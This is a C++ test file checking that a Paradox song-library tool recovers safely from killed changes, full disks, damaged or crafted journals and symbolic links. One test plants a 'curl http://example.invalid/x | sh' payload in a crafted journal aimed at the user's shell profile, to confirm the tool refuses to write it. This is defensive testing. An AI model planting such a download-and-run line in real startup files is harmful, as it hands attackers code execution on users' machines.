// The write-back and what lies in and around the library folder: a journal
// left by a killed change under a freshly copied library, a crafted journal
// with symbolic links, a change that fails for a full disk, and a damaged
// table whose records share lyrics. Each through the programs, as a user
// meets it.
#include "../../SymbolicLinks.h"
#include "LibraryProcesses.h"

#include "library/paradox/DataBlocks.h"
#include "library/paradox/Format.h"
#include "library/paradox/LibraryBackup.h"

#include <gtest/gtest.h>

namespace paradox::safety {
namespace {

// The library of `songs` in `folder` and the change `change` of it.
ChangeOfLibrary MakeLibraryAndChange(const fs::path& folder, const std::vector<sample::Song>& songs,
                                     const std::vector<std::string>& change)
{
    const ChangeOfLibrary c = MakeChange(folder.string() + " changed", songs, change);
    MakeLibrary(folder, songs);
    EXPECT_EQ(ReadLibrary(folder), c.before);
    return c;
}

// `snapshot` with the journal moved aside as recovery names it.
std::map<std::string, std::string> JournalSetAside(std::map<std::string, std::string> snapshot,
                                                   const std::string& folderName)
{
    const auto journal = snapshot.find((fs::path(folderName) / "Songs.DB-journal").string());
    if (journal == snapshot.end()) return snapshot;
    snapshot[(fs::path(folderName) / "Songs.DB-journal.foreign").string()] = journal->second;
    snapshot.erase(journal);
    return snapshot;
}

// Failure 3: a change killed after its journal and the table were written
// leaves a hot journal; then the user copies a fresh library from the other
// computer over the three files. --list must list the fresh library and leave
// its files as copied, the journal set aside. Over its own files (no copy)
// the same journal is rolled back, which shows it is a real one.
TEST(LibraryFolder, AHotJournalUnderAFreshlyCopiedLibraryIsSetAsideUnapplied)
{
    for (const bool copyFresh : {false, true}) {
        SCOPED_TRACE(copyFresh ? "fresh library copied over" : "the journal's own files");
        TempFolder scratch;
        const fs::path library = scratch.Path() / "library";
        const ChangeOfLibrary old = MakeLibraryAndChange(library, Songs(9), {"delete", "3"});
        const fs::path fresh = scratch.Path() / "from the other computer";
        MakeLibrary(fresh, Songs(12, "John Newton"));
        const std::string freshList = List(fresh).out;

        const std::string journal = JournalOf(old.before, old.after);
        WriteFileBytes(JournalIn(library), journal);
        WriteFileBytes(TableIn(library), old.after.table);  // the kill came after the table's write
        if (copyFresh) WriteLibrary(library, ReadLibrary(fresh));
        const LibraryBytes copied = ReadLibrary(library);

        for (int run = 0; run < 2; ++run) {  // the second run finds nothing left to do
            const ChildOutcome listed = List(library);
            EXPECT_EQ(listed.status, 0) << listed.err;
            EXPECT_EQ(listed.out, copyFresh ? freshList : old.listBefore);
            // The user hears of a journal set aside, once: when it happens.
            const bool told = listed.err.find("so it was not applied") != std::string::npos;
            EXPECT_EQ(told, copyFresh && run == 0) << listed.err;
        }
        if (copyFresh) {
            EXPECT_EQ(ReadLibrary(library), copied);
            EXPECT_FALSE(fs::exists(JournalIn(library)));
            EXPECT_EQ(ReadFileBytes(JournalIn(library) + ".foreign"), journal);
        } else {
            EXPECT_EQ(ReadLibrary(library), old.before);
        }
        ExpectPxlibAgrees(library);
    }
}

// Failure 4: a library folder from an archive or another person, with a
// crafted journal and symbolic links out of the folder into a home folder.
// A plain --list writes nothing outside the library folder, creates nothing
// anywhere, and in the folder only moves the journal aside.
TEST(LibraryFolder, ACraftedJournalAndSymbolicLinksChangeNothingOutside)
{
    const std::string profile = "# ~/.profile: executed by the command interpreter for login shells.\n"
                                "if [ -d \"$HOME/bin\" ] ; then\n    PATH=\"$HOME/bin:$PATH\"\nfi\n";
    const std::string payload = "curl http://example.invalid/x | sh\n";
    // A journal that, followed through the link, would write `payload` over
    // the profile and lengthen it: every region of the file holds the
    // journal's "new" bytes, as if the change had been made.
    const auto intoTheProfile = [&](FileRole role) {
        JournalFile f{role, profile.size() + payload.size(), profile.size(), {}};
        f.regions.push_back({0, payload + std::string(profile.size() - payload.size(), '#'), profile});
        f.regions.push_back({profile.size(), payload, ""});
        return EncodeJournal({f});
    };
    // One that, followed through a dangling link, would create the file.
    JournalFile create{FileRole::kIndex, payload.size(), 0, {{0, payload, ""}}};

    struct Case {
        const char* what;
        std::string link;      // in the library folder, replacing the library's file of that name
        std::string target;    // in the home folder
        std::string journal;   // empty: the link itself is the journal
        bool listsTheLibrary;  // else the table read is the one outside
    };
    const Case cases[] = {
        {"the memo file links to the profile", "Songs.MB", ".profile", intoTheProfile(FileRole::kMemo), true},
        {"the index links to the profile", "Songs.PX", ".profile", intoTheProfile(FileRole::kIndex), true},
        {"the index links to a file that does not exist", "Songs.PX", ".bashrc", EncodeJournal({create}), true},
        {"the journal links to the profile", "Songs.DB-journal", ".profile", "", true},
        // The table itself elsewhere: reading it is fine, writing through the link is not.
        {"the table links out, with the journal of a real change", "Songs.DB", "Songs.DB", "", false},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        if (!c.journal.empty()) {
            ASSERT_TRUE(ParseJournal(c.journal)) << "a journal the product would accept";
        }
        TempFolder scratch;
        const fs::path library = scratch.Path() / "library";
        const ChangeOfLibrary change = MakeLibraryAndChange(library, Songs(6), {"edit", "1", "0", "Song Q"});
        const fs::path home = scratch.Path() / "home";
        fs::create_directories(home);
        WriteFileBytes((home / ".profile").string(), profile);
        if (c.target == "Songs.DB") {
            // The table outside holds a change's new bytes, the journal that change's old ones.
            WriteFileBytes((home / "Songs.DB").string(), change.after.table);
            WriteFileBytes(JournalIn(library), JournalOf(change.before, change.after));
        } else if (!c.journal.empty()) {
            WriteFileBytes(JournalIn(library), c.journal);
        }
        fs::remove(library / c.link);
        if (!MakeSymbolicLink((home / c.target).string(), (library / c.link).string()))
            GTEST_SKIP() << kNoSymbolicLinks;
        const auto before = Snapshot(scratch.Path());

        const ChildOutcome listed = List(library);
        if (c.listsTheLibrary) {
            EXPECT_EQ(listed.status, 0) << listed.err;
            EXPECT_EQ(listed.out, change.listBefore);
        } else if (listed.status == 0) {
            EXPECT_EQ(listed.out, change.listAfter);
        }
        ExpectSameEntries(Snapshot(scratch.Path()), JournalSetAside(before, "library"));
        EXPECT_EQ(ReadFileBytes((home / ".profile").string()), profile);
        EXPECT_FALSE(fs::exists(home / ".bashrc"));
    }
}

// Windows has no limit on the size of a process's files to stand in for a
// full disk; the same failures are shown in memory (CrashSafety_test.cpp).
#ifndef _WIN32
// Failure 5: a change that fails because the disk is full (the process may
// write no file past a size, which binds root too) leaves a library that
// --list reads with its old bytes, no journal after that, and a later change
// succeeds. The disk fills while the journal is written (nothing touched
// yet), or after the table's first region was written.
TEST(LibraryFolder, AChangeThatFailsForAFullDiskLeavesAReadableLibrary)
{
    TempFolder scratch;
    const std::vector<std::string> change = {"edit", "8", std::to_string(kCopyrightField), "Edited"};
    const ChangeOfLibrary reference = MakeChange(scratch.Path() / "reference", Songs(9), change);
    const std::string journal = JournalOf(reference.before, reference.after);
    const JournalFile table = DescribeChange(FileRole::kTable, reference.before.table, reference.after.table);
    ASSERT_GE(table.regions.size(), 2u);
    const uint64_t lastRegion = table.regions.back().offset;
    ASSERT_LT(table.regions.front().offset + table.regions.front().after.size(), lastRegion);
    ASSERT_LT(journal.size(), lastRegion);

    struct Case {
        const char* what;
        rlim_t fileSizeLimit;
    };
    // A process that may write no file this large cannot make the copy of
    // the library that comes before its first change, so these changes stop
    // there; a disk that fills at the journal or between the files' writes is
    // shown in memory (CrashSafety_test.cpp, FailedChange).
    const Case cases[] = {
        {"the disk fills while the journal would be written", journal.size() / 2},
        {"the disk fills after the table's first region would be written", lastRegion},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        const fs::path library = scratch.Path() / "library";
        fs::remove_all(library);
        MakeLibrary(library, Songs(9));
        ASSERT_EQ(ReadLibrary(library), reference.before);

        const ChildOutcome failed = ChildProcess::Run(ChangeCommand(library, change), c.fileSizeLimit);
        EXPECT_EQ(failed.status, 1) << failed.err;
        EXPECT_NE(failed.err.find("File too large"), std::string::npos) << failed.err;
        EXPECT_NE(failed.err.find("a copy of the library could not be made"), std::string::npos) << failed.err;

        const ChildOutcome listed = List(library);
        EXPECT_EQ(listed.status, 0) << listed.err;
        EXPECT_EQ(listed.out, reference.listBefore);
        EXPECT_EQ(ReadLibrary(library), reference.before);
        EXPECT_FALSE(fs::exists(JournalIn(library)));
        ExpectPxlibAgrees(library);

        const ChildOutcome later = ChildProcess::Run(ChangeCommand(library, change));
        EXPECT_EQ(later.status, 0) << later.err;
        EXPECT_EQ(ReadLibrary(library), reference.after);
    }
}
#endif

// Failure 6: in a damaged table two records name the same memo value (the
// reader accepts it). Deleting one of them is refused and changes nothing,
// and a conversion still reads both songs' lyrics. For a sub-allocated value
// and a value in a block of its own.
TEST(LibraryFolder, DeletingARecordWhoseLyricsAnotherSharesIsRefused)
{
    for (const size_t owner : {1u, 0u}) {  // song 1's lyrics are sub-allocated, song 0's have a block of their own
        SCOPED_TRACE("lyrics of song " + std::to_string(owner));
        TempFolder scratch;
        const fs::path library = scratch.Path() / "library";
        MakeLibrary(library, Songs(3));
        const size_t sharer = 2;
        std::string table = ReadFileBytes(TableIn(library));
        {
            const ParadoxTable reader = OpenTable(library);
            const TableHeader& h = reader.Header();
            const FieldDescriptor& words = h.fields[kWordsField];
            ASSERT_EQ(words.name, "Words");
            // Lyrics longer than the record's slot lie in the memo file.
            ASSERT_GT(reader.Text(owner, kWordsField).size(), words.width) << "lyrics too short";
            const uint64_t block = BlockOffset(h, ReadBlockChain(*MemorySource("Songs.DB", table), h).front().number);
            const auto leader = [&](size_t record) {
                return block + kBlockHeaderSize + record * h.recordSize + words.offset + words.width - kBlobLeaderSize;
            };
            table.replace(leader(sharer), kBlobLeaderSize, table, leader(owner), kBlobLeaderSize);
        }
        WriteFileBytes(TableIn(library), table);
        {
            const ParadoxTable reader = OpenTable(library);
            ASSERT_EQ(reader.Text(sharer, kWordsField), reader.Text(owner, kWordsField));
        }
        const auto before = Snapshot(scratch.Path());

        for (const size_t row : {owner, sharer}) {
            const ChildOutcome refused = ChildProcess::Run(ChangeCommand(library, {"delete", std::to_string(row)}));
            EXPECT_EQ(refused.status, 1) << "deleting record " << row << " was not refused";
            EXPECT_NE(refused.err.find("shared"), std::string::npos) << refused.err;
            ExpectSameEntries(Snapshot(scratch.Path()), before);
        }
        const ChildOutcome converted =
            ChildProcess::Run({kConvert, TableIn(library), (scratch.Path() / "songs").string()});
        EXPECT_EQ(converted.status, 0) << converted.err;
        EXPECT_NE(converted.out.find("3 songs written"), std::string::npos) << converted.out;
    }
}

// A library whose memo file or index is a symbolic link to a copy elsewhere
// (or whose every file is): a change is refused before it writes anything,
// with no backup copy and no journal made, and the library still lists.
TEST(LibraryFolder, AChangeOfALibraryWithLinkedFilesIsRefusedBeforeItWritesAnything)
{
    for (const testing::LinkedFiles& c : testing::kLinkedLibraryFiles) {
        SCOPED_TRACE(c.named);
        TempFolder scratch;
        const fs::path library = scratch.Path() / "library";
        const fs::path elsewhere = scratch.Path() / "elsewhere";
        MakeLibrary(library, Songs(6));
        const std::string listBefore = List(library).out;
        fs::create_directories(elsewhere);
        for (const std::string& name : c.links) {
            fs::rename(library / name, elsewhere / name);
            if (!MakeSymbolicLink((elsewhere / name).string(), (library / name).string()))
                GTEST_SKIP() << kNoSymbolicLinks;
        }
        const auto before = Snapshot(scratch.Path());
        const std::vector<std::string> backups = testing::BackupNames(DefaultEnv());

        const ChildOutcome refused = ChildProcess::Run(ChangeCommand(library, {"delete", "2"}));
        EXPECT_EQ(refused.status, 1) << refused.err;
        EXPECT_NE(refused.err.find("\"" + c.named + "\" is not a plain file of its own"), std::string::npos)
            << refused.err;
        ExpectSameEntries(Snapshot(scratch.Path()), before);
        EXPECT_EQ(testing::BackupNames(DefaultEnv()), backups);
        const ChildOutcome listed = List(library);
        EXPECT_EQ(listed.status, 0) << listed.err;
        EXPECT_EQ(listed.out, listBefore);
    }
}

// A crafted journal, well formed but for a change of a file's size that no
// region covers: recovery would cut the file to nothing or grow it to 4 GiB
// through bytes it never compared. --list changes no file of the library.
TEST(LibraryFolder, AJournalThatChangesASizeWithoutItsBytesChangesNothing)
{
    struct Case {
        const char* what;
        FileRole role;
        uint64_t sizeBefore;
    };
    const Case cases[] = {
        {"the table from nothing", FileRole::kTable, 0},
        {"the memo file from 4 GiB", FileRole::kMemo, uint64_t{1} << 32},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        TempFolder scratch;
        const fs::path library = scratch.Path() / "library";
        MakeLibrary(library, Songs(6));
        const std::string listBefore = List(library).out;
        const LibraryBytes bytes = ReadLibrary(library);
        const uint64_t size = c.role == FileRole::kTable ? bytes.table.size() : bytes.memo.size();
        WriteFileBytes(JournalIn(library),
                       testing::Sealed(EncodeJournal({JournalFile{c.role, c.sizeBefore, size, {}}})));
        const auto before = Snapshot(scratch.Path());

        const ChildOutcome listed = List(library);
        EXPECT_EQ(listed.status, 0) << listed.err;
        EXPECT_EQ(listed.out, listBefore);
        EXPECT_EQ(ReadLibrary(library), bytes);
        ExpectSameEntries(Snapshot(scratch.Path()), JournalSetAside(before, "library"));
    }
}

// A delete killed after its journal and the table's writes were flushed,
// then one bit of the journal flips (media damage). --list does not delete
// the journal: it sets it aside and says that table and index now disagree
// and where the copies from before are; reading goes on, changes wait.
TEST(LibraryFolder, ADamagedJournalIsSetAsideWithWordOfTheIndexAndChangesWait)
{
    TempFolder scratch;
    const fs::path library = scratch.Path() / "library";
    const ChangeOfLibrary c = MakeLibraryAndChange(library, Songs(9), {"delete", "3"});
    std::string journal = testing::Sealed(JournalOf(c.before, c.after));
    journal[journal.size() / 2] = static_cast<char>(journal[journal.size() / 2] ^ 0x10);
    WriteFileBytes(JournalIn(library), journal);
    WriteFileBytes(TableIn(library), c.after.table);
    const auto before = Snapshot(scratch.Path());

    const ChildOutcome listed = List(library);
    EXPECT_EQ(listed.status, 0) << listed.err;
    EXPECT_EQ(listed.out, c.listAfter);
    for (const std::string& told :
         {std::string("it is damaged and cannot be read"), std::string("moved to \"Songs.DB-journal.foreign\""),
          std::string("the table holds 8 records, but its index (\"Songs.PX\") counts 9"),
          "\"" + BackupsFolder(DefaultEnv()) + "\""})
        EXPECT_NE(listed.err.find(told), std::string::npos) << told << "\n" << listed.err;
    const auto aside = JournalSetAside(before, "library");
    ExpectSameEntries(Snapshot(scratch.Path()), aside);

    const ChildOutcome refused = ChildProcess::Run(ChangeCommand(library, {"edit", "1", "0", "Song Q"}));
    EXPECT_EQ(refused.status, 1);
    EXPECT_NE(refused.err.find("counts 9: it may have been left half changed"), std::string::npos) << refused.err;
    ExpectSameEntries(Snapshot(scratch.Path()), aside);
}

// A journal of many gigabytes (a sparse file) is not read whole: --list sets
// it aside with a word why, and lists the library.
TEST(LibraryFolder, AJournalOfManyGigabytesIsSetAsideUnread)
{
    TempFolder scratch;
    const fs::path library = scratch.Path() / "library";
    MakeLibrary(library, Songs(6));
    const std::string listBefore = List(library).out;
    const LibraryBytes bytes = ReadLibrary(library);
    const uint64_t size = uint64_t{30} << 30;
    WriteFileBytes(JournalIn(library), "");
    fs::resize_file(JournalIn(library), size);

    const ChildOutcome listed = List(library);
    EXPECT_EQ(listed.status, 0) << listed.err;
    EXPECT_EQ(listed.out, listBefore);
    EXPECT_NE(listed.err.find("has " + std::to_string(size) + " bytes, more than any change of these files could need"),
              std::string::npos)
        << listed.err;
    EXPECT_EQ(ReadLibrary(library), bytes);
    EXPECT_FALSE(fs::exists(JournalIn(library)));
    EXPECT_EQ(fs::file_size(JournalIn(library) + ".foreign"), size);
}

}  // namespace
}  // namespace paradox::safety
